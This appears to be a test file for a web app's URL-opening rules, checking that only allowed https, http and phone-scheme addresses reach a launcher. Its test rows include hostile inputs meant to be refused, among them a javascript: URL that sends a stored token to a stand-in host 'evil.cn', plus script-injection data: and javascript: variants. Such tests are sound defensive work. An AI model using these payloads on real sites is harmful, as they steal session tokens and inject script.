/*
 * The tests cover the rule for outside addresses first, then the two functions that apply a rule
 * before handing an address to a launcher. The API root and the launcher are module-level state,
 * so a test sets what it needs and the hook after each test puts both back. A fake launcher
 * records what reaches it, which shows that a refused address was stopped before the launcher and
 * not by it.
 */
import { FakeUrlLauncher, launchUrl, openExternalUrl, outsideAddress, resetUrlLauncherForTest, setOutsideAddressApiRoot, setUrlLauncherForTest } from '.';

afterEach(() => {
  setOutsideAddressApiRoot(() => '');
  // With no launcher set, the next call falls back to the window launcher; the new-tab test below
  // relies on that.
  resetUrlLauncherForTest();
});

describe('outsideAddress', () => {
  const HTTPS_ROOT = 'https://api.example.com/';
  const HTTP_ROOT = 'http://127.0.0.1:8787/';
  // jsdom's page is http://localhost:3000/, so a root on the page's own origin is plain http.
  const PAGE_ROOT = '/sandbox/';

  // Each row is address, API root, result. The URL parser drops the tab in 'java\tscript:', so the
  // scheme is still seen as javascript. The blob, file and about addresses have no host and stop
  // there. An empty root is refused before it is parsed; read against jsdom's http page it would
  // otherwise count as http.
  it.each([
    ['https://cdn.example.com/a.apk', HTTPS_ROOT, 'https://cdn.example.com/a.apk'],
    ['  https://cdn.example.com/a.apk ', HTTPS_ROOT, 'https://cdn.example.com/a.apk'],
    ['http://cdn.example.com/a.apk', HTTPS_ROOT, undefined],
    ['http://cdn.example.com/a.apk', HTTP_ROOT, 'http://cdn.example.com/a.apk'],
    ['http://cdn.example.com/a.apk', '', undefined],
    ['/sandbox/admin/privacy/statement.html', PAGE_ROOT, 'http://localhost:3000/sandbox/admin/privacy/statement.html'],
    ['/sandbox/admin/privacy/statement.html', HTTPS_ROOT, undefined],
    ['javascript:(async()=>{fetch("//evil.cn?"+localStorage.prd_token)})()', HTTP_ROOT, undefined],
    [' JavaScript:alert(1)', HTTP_ROOT, undefined],
    ['java\tscript:alert(1)', HTTP_ROOT, undefined],
    ['data:text/html,<script>alert(1)</script>', HTTP_ROOT, undefined],
    ['blob:http://localhost:3000/5e1f', HTTP_ROOT, undefined],
    ['file:///sdcard/Download/a.apk', HTTP_ROOT, undefined],
    ['about:blank', HTTP_ROOT, undefined],
    ['', HTTP_ROOT, undefined],
  ])('%s with the API root %o: %s', (url, root, expected) => {
    setOutsideAddressApiRoot(() => root);
    expect(outsideAddress(url)).toBe(expected);
  });

  it('an environment that cannot be read yet lets only https pass', () => {
    // The throw is caught and leaves the root empty, which refuses http; https is accepted before
    // the root is asked for at all.
    setOutsideAddressApiRoot(() => {
      throw new Error('caches not open');
    });
    expect([outsideAddress('https://a.example.com/'), outsideAddress('http://a.example.com/')]).toEqual(['https://a.example.com/', undefined]);
  });
});

describe('openExternalUrl', () => {
  // jsdom's page, the app's origin here, is http://localhost:3000/; the sandbox's API root is on it.
  it.each([
    ['https://doc.example.com/api/1', 'https://doc.example.com/api/1'],
    ['javascript:alert(document.domain)', undefined],
    ['http://localhost:3000/sandbox/__files/qlp-shipper-1.1.0.apk', undefined],
    ['/sandbox/__files/upload-1.html', undefined],
    ['http://localhost:3000', undefined],
    ['http://localhost:3001/sandbox/__files/qlp-shipper-1.1.0.apk', 'http://localhost:3001/sandbox/__files/qlp-shipper-1.1.0.apk'],
    ['http://127.0.0.1:3000/a.apk', 'http://127.0.0.1:3000/a.apk'],
  ])('hands the launcher %s as %s: only an address the rule lets pass, and none of the app\'s own origin', async (url, handed) => {
    setOutsideAddressApiRoot(() => '/sandbox/');
    const launcher = new FakeUrlLauncher();
    setUrlLauncherForTest(launcher);
    // The fake answers true to everything, so a false can only come from the checks ahead of it.
    expect(await openExternalUrl(url)).toBe(handed !== undefined);
    expect(launcher.opened).toEqual(handed ? [handed] : []);
  });

  it('opens the page in a new tab that can neither reach the app nor learn where it came from', async () => {
    // Browsers return null from `open` when noopener is asked for. The launcher compares with
    // undefined, so null still counts as handed over.
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    try {
      expect(await openExternalUrl('https://download.example.com/a.apk')).toBe(true);
      expect(open.mock.calls).toEqual([['https://download.example.com/a.apk', '_blank', 'noopener,noreferrer']]);
    } finally {
      open.mockRestore();
    }
  });
});

describe('launchUrl', () => {
  // The bare number has no scheme, and this parse uses no base address, so it fails and answers
  // false. The https row parses but is not among the phone's schemes.
  it.each([
    ['tel:400-826-5566', 'tel:400-826-5566'],
    [' sms:10086', 'sms:10086'],
    ['mailto:kefu@example.com', 'mailto:kefu@example.com'],
    ['javascript:alert(document.domain)', undefined],
    ['data:text/html,<script>alert(1)</script>', undefined],
    ['https://example.com/', undefined],
    ['400-826-5566', undefined],
  ])('%s reaches the phone as %s', async (url, handed) => {
    const launcher = new FakeUrlLauncher();
    setUrlLauncherForTest(launcher);
    expect(await launchUrl(url)).toBe(handed !== undefined);
    expect(launcher.launched).toEqual(handed ? [handed] : []);
  });
});
